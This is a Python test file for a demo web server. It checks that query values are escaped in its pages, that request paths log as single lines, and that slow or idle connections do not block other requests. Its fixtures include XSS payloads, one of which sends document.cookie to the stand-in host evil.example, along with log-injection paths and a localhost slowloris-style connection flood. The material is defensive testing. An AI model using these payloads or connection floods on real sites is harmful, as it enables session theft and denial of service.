"""demo-operator against careless and hostile clients: values from the address that end up in its
pages, request paths that end up in its request log, and connections that sit idle or send their
headers slowly while a real request waits."""
import http.client
import json
import re
import socket
import threading
import time
import unittest
import urllib.parse

from demo_operator import Operator

HOSTILE = [
    "');fetch('//evil.example/'+document.cookie)//",
    "</script><script>alert(1)</script>",
    "\"><img src=x onerror=alert(1)>",
    "<!--<script>",
    "a\u2028b\u2029c&amp;\\",
]

# The game page's own click handlers; no value from the address may add or change one.
GAME_HANDLERS = {"call(6, serverTitle, '')", "call(4, location.origin + '/service?from=game;ref=hud', '')", "call(2)", "call(1)"}


class Site(unittest.TestCase):
    def setUp(self):
        self.site = Operator()
        self.addCleanup(self.site.close)

    def get(self, target, timeout=10.0):
        connection = http.client.HTTPConnection("127.0.0.1", self.site.port, timeout=timeout)
        try:
            connection.request("GET", target)
            response = connection.getresponse()
            return response.status, response.read().decode("utf-8")
        finally:
            connection.close()


class HostileValuesInPages(Site):
    def test_game_page_keeps_its_markup_and_script(self):
        for value in HOSTILE:
            with self.subTest(value=value):
                quoted = urllib.parse.quote(value, safe="")
                status, page = self.get(f"/game?server={quoted}&platform={quoted}&gkey={quoted}&skey={quoted}")
                self.assertEqual(status, 200)
                self.assertNotIn(value, page)
                self.assertEqual(page.count("<script"), 1)
                self.assertEqual(page.count("</script"), 1)
                self.assertNotIn("<img", page)
                self.assertEqual(set(re.findall(r'onclick="([^"]*)"', page)), GAME_HANDLERS)
                # The title reaches the script as one literal that reads back as the value.
                literal = re.search(r'^const serverTitle = (".*");$', page, re.MULTILINE)
                self.assertIsNotNone(literal)
                self.assertEqual(json.loads(literal.group(1)), f"第{value}区")
                self.assertIn(f"第{escape_html(value)}区</h1>", page)

    def test_chat_page_shows_the_name_as_text(self):
        for value in HOSTILE:
            with self.subTest(value=value):
                status, page = self.get("/chat?user=" + urllib.parse.quote(value, safe=""))
                self.assertEqual(status, 200)
                self.assertNotIn(value, page)
                self.assertEqual(page.count("<script"), 1)
                self.assertIn(f"您好，{escape_html(value)}，", page)


def escape_html(text):
    return (text.replace("&", "&amp;").replace("<", "&lt;").replace(">", "&gt;")
            .replace('"', "&quot;").replace("'", "&#39;"))


class RequestLog(Site):
    def test_every_request_is_one_line(self):
        cases = [
            ("/forged%0aGET%20/login%20200", r"GET /forged\x0aGET /login 200 404"),
            ("/cr%0d%0aGET%20/login%20200", r"GET /cr\x0d\x0aGET /login 200 404"),
            ("/terminal%1b%5b2J%00", r"GET /terminal\x1b[2J\x00 404"),
            ("/bytes%ff%c0%8a%e2%80%a8", r"GET /bytes\xff\xc0\x8a\xe2\x80\xa8 404"),
            ("/back%5cslash", r"GET /back\\slash 404"),
            ("/%E8%8B%8D?q=%0a", "GET /苍?q=%0a 404"),
        ]
        for path, line in cases:
            with self.subTest(path=path):
                seen = len(self.site.requests())
                self.get(path)
                # A plain request after it proves the reader is still going and that nothing came between.
                self.get("/login")
                self.assertIsNotNone(self.site.wait_for_request("GET /login 200", after=seen))
                self.assertIsNotNone(self.site.wait_for_request(line, after=seen))
                # Each connection thread logs once its answer is out, so the two lines may come
                # in either order.
                self.assertCountEqual(self.site.requests()[seen:], [line, "GET /login 200"])


class CrowdedConnections(Site):
    def test_idle_and_slow_connections_do_not_hold_up_a_request(self):
        stop = threading.Event()
        slow = []
        idle = []

        def drip():
            # One header byte at a time, well inside any per-read time-out.
            while not stop.wait(0.5):
                for s in slow:
                    try:
                        s.sendall(b"a")
                    except OSError:
                        pass
        dripper = threading.Thread(target=drip)

        def close_all():
            stop.set()
            if dripper.is_alive():
                dripper.join()
            for s in slow + idle:
                s.close()
        self.addCleanup(close_all)

        for _ in range(8):
            s = socket.create_connection(("127.0.0.1", self.site.port), timeout=10)
            s.sendall(b"GET / HTTP/1.1\r\nHost: 127.0.0.1\r\nX-Slow: ")
            slow.append(s)
        for _ in range(200):
            idle.append(socket.create_connection(("127.0.0.1", self.site.port), timeout=10))
        dripper.start()

        started = time.monotonic()
        status, _ = self.get("/update/version.txt", timeout=30)
        waited = time.monotonic() - started
        self.assertEqual(status, 200)
        self.assertLess(waited, 10.0, f"a real request waited {waited:.1f} s")


if __name__ == "__main__":
    unittest.main()
